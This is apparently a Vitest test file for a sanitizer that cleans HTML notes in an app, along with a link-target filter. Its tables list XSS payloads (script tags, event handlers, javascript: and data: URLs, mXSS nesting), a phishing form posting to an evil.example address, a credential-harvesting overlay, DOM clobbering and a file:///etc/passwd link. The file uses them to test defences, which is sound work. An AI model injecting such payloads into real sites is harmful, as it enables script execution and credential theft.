// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { readSettings } from '../../settings';
import { noteLinkTarget, sanitizeNoteHtml } from './note_html';

/** The provider of these notes: its API lives on cdn.example's host in these fixtures. */
const PROVIDER_URL = 'https://cdn.example/api';

async function render(html: string): Promise<HTMLDivElement> {
  const div = document.createElement('div');
  div.append(await sanitizeNoteHtml(html, undefined, PROVIDER_URL));
  return div;
}

/** Everything in the tree that could run code or load another document. */
function dangers(root: Element): string[] {
  const found: string[] = [];
  for (const el of root.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase();
    if (['script', 'iframe', 'frame', 'form', 'object', 'embed', 'input', 'style'].includes(tag)) {
      found.push(`<${tag}>`);
    }
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase();
      if (name.startsWith('on')) found.push(`${tag}[${name}]`);
      if (/^\s*(javascript|data|vbscript):/i.test(attr.value.replace(/\s+/g, ''))) {
        found.push(`${tag}[${name}=${attr.value}]`);
      }
    }
  }
  return found;
}

describe('sanitizeNoteHtml', () => {
  it.each([
    '<script>window.__xss = 1</script><p>oi</p>',
    '<img src=x onerror="window.__xss = 1">',
    '<svg><animate onbegin="window.__xss=1" attributeName="x" dur="1s"></svg>',
    '<svg onload="window.__xss=1"></svg>',
    '<a href="javascript:window.__xss=1">clique</a>',
    '<a href="java&#x0A;script:window.__xss=1">clique</a>',
    '<a href=" JaVaScRiPt:window.__xss=1">clique</a>',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">clique</a>',
    '<img src="data:image/svg+xml,<svg onload=alert(1)>">',
    '<iframe src="https://example.com"></iframe>',
    '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>',
    '<form action="https://evil.example/steal"><input name="senha"><button>Enviar</button></form>',
    '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">',
    '<math><mtext><table><mglyph><style><img src=x onerror=window.__xss=1>',
    '<details open ontoggle="window.__xss=1">x</details>',
    '<body onload="window.__xss=1">corpo</body>',
    '<p style="x" onclick="window.__xss=1">toque</p>',
    '<base href="javascript:alert(1)//"><a href="/x">x</a>',
    '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  ])('leaves nothing that runs or loads from %s', async (payload) => {
    const div = await render(payload);
    expect(dangers(div)).toEqual([]);
  });

  it('keeps formatted text, lists, images and ordinary links', async () => {
    const div = await render(
      '<h2>Manutenção</h2><p>Dia <b>10</b> <i>à noite</i>.</p><ul><li>um</li><li>dois</li></ul>' +
        '<img src="https://cdn.example/aviso.png" alt="aviso"><a href="https://isp.example/x" target="_blank">ver</a>' +
        '<a href="tel:+5511999990000">ligar</a>',
    );
    expect(div.querySelector('h2')?.textContent).toBe('Manutenção');
    expect(div.querySelector('b')?.textContent).toBe('10');
    expect(div.querySelectorAll('li')).toHaveLength(2);
    expect(div.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example/aviso.png');
    const links = [...div.querySelectorAll('a')];
    expect(links.map((a) => a.getAttribute('href'))).toEqual([
      'https://isp.example/x',
      'tel:+5511999990000',
    ]);
    // Opened by the app outside itself; should a tap slip through, never in the app's own window.
    expect(links[0]!.getAttribute('target')).toBe('_blank');
    expect(links[0]!.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it('keeps the text of a link whose address is dropped', async () => {
    const div = await render('<a href="javascript:alert(1)">promoção</a>');
    expect(div.textContent).toBe('promoção');
    expect(div.querySelector('a')).toBeNull();
  });
});

describe('what a note keeps of hostile markup', () => {
  // [payload, the sanitised markup that is left]
  it.each([
    [
      'a picture map whose area navigates',
      '<img src="https://cdn.example/p.png" usemap="#m" alt="p"><map name="m"><area shape="rect" coords="0,0,999,999" href="https://evil.example/login"></map>',
      '<img src="https://cdn.example/p.png" alt="p" referrerpolicy="no-referrer">',
    ],
    [
      'a fixed overlay drawn with style',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Entre novamente: CPF e senha</div>',
      '<div>Entre novamente: CPF e senha</div>',
    ],
    [
      'an app class that lays the note over the page',
      '<div class="ion-page">x</div>',
      '<div>x</div>',
    ],
    [
      'ids and names that clobber window globals',
      '<img name="platform" src="https://cdn.example/a.png" alt="a"><p id="settings">t</p><a id="location" href="https://x.example/">l</a>',
      '<img src="https://cdn.example/a.png" alt="a" referrerpolicy="no-referrer"><p>t</p><a href="https://x.example/" rel="noopener noreferrer" target="_blank">l</a>',
    ],
    [
      'relative links',
      '<a href="#">a</a><a href="x">b</a><a href="/home">c</a><a href="//evil.example/">d</a>',
      'abcd',
    ],
    [
      'a tracking pixel from another https host',
      '<p>Oi</p><img src="https://tracker.example/px.gif?u=7" alt="" width="1" height="1">',
      '<p>Oi</p>',
    ],
    [
      'pictures over http, relative or data addresses',
      '<img src="http://cdn.example/a.png" alt="a"><img src="/images/icon.png"><img src="data:image/png;base64,AA==" alt="c">',
      'ac',
    ],
    [
      'CSS backgrounds and style sheets',
      '<table background="http://evil.example/t.png"><tbody><tr><td style="background:url(http://evil.example/t.png)">v</td></tr></tbody></table><style>body{display:none}</style>',
      '<table><tbody><tr><td>v</td></tr></tbody></table>',
    ],
    [
      'SVG links and forms',
      '<svg><a href="https://evil.example/"><text>t</text></a></svg><form action="https://evil.example/"><button>ok</button></form>',
      'ok',
    ],
    [
      'a link that names its own window',
      '<a href="https://isp.example/x" target="_top">ver</a>',
      '<a href="https://isp.example/x" target="_blank" rel="noopener noreferrer">ver</a>',
    ],
  ])('%s', async (_name, payload, left) => {
    const div = await render(payload);
    const expected = document.createElement('div');
    expected.innerHTML = left;
    expect(div.isEqualNode(expected) ? left : div.innerHTML).toBe(left);
  });

  it.each([
    ["the directory's picture server", 'https://dir.vav.example/images/a.png', true],
    ["the provider's API host", 'https://api.isp.example/banner.png', true],
    ['another port of the API host', 'https://api.isp.example:8443/banner.png', false],
    ['a third party', 'https://cdn.other.example/banner.png', false],
  ])('takes pictures from %s: %s', async (_name, src, kept) => {
    const release = readSettings({
      VITE_ISP_DIRECTORY_URL: 'https://dir.vav.example/isp.php?code=',
      VITE_DIRECTORY_BASE_URL: 'https://dir.vav.example',
    });
    const div = document.createElement('div');
    div.append(
      await sanitizeNoteHtml(`<img src="${src}" alt="x">`, release, 'https://api.isp.example/csc'),
    );
    expect(div.querySelector('img')?.getAttribute('src') ?? null).toBe(kept ? src : null);
    if (kept) expect(div.querySelector('img')?.getAttribute('referrerpolicy')).toBe('no-referrer');
  });

  it('shows pictures of the sandbox hosts over http only in a development deployment', async () => {
    const html = '<img src="http://127.0.0.1:8787/images/orvalen-logo.png" alt="logo">';
    const release = readSettings({
      VITE_ISP_DIRECTORY_URL: 'https://dir.vav.example/isp.php?code=',
    });
    const dev = document.createElement('div');
    dev.append(await sanitizeNoteHtml(html));
    const rel = document.createElement('div');
    rel.append(await sanitizeNoteHtml(html, release));
    expect(dev.querySelector('img')?.getAttribute('src')).toBe(
      'http://127.0.0.1:8787/images/orvalen-logo.png',
    );
    expect(rel.innerHTML).toBe('logo');
  });
});

describe('noteLinkTarget', () => {
  it.each([
    ['https://isp.example/a', 'https://isp.example/a'],
    ['http://isp.example/a', 'http://isp.example/a'],
    ['mailto:a@b.example', 'mailto:a@b.example'],
    ['tel:+551130000000', 'tel:+551130000000'],
    ['/relative/path', null],
    ['#top', null],
    ['x', null],
    ['', null],
    ['https:', null],
    ['javascript:alert(1)', null],
    ['\tjava\nscript:alert(1)', null],
    ['JAVASCRIPT:alert(1)', null],
    ['data:text/html,x', null],
    ['vbscript:msgbox', null],
    ['file:///etc/passwd', null],
    ['intent://scan/#Intent;scheme=zxing;end', null],
  ])('%s gives %s', (href, target) => {
    expect(noteLinkTarget(href)).toBe(target);
  });
});
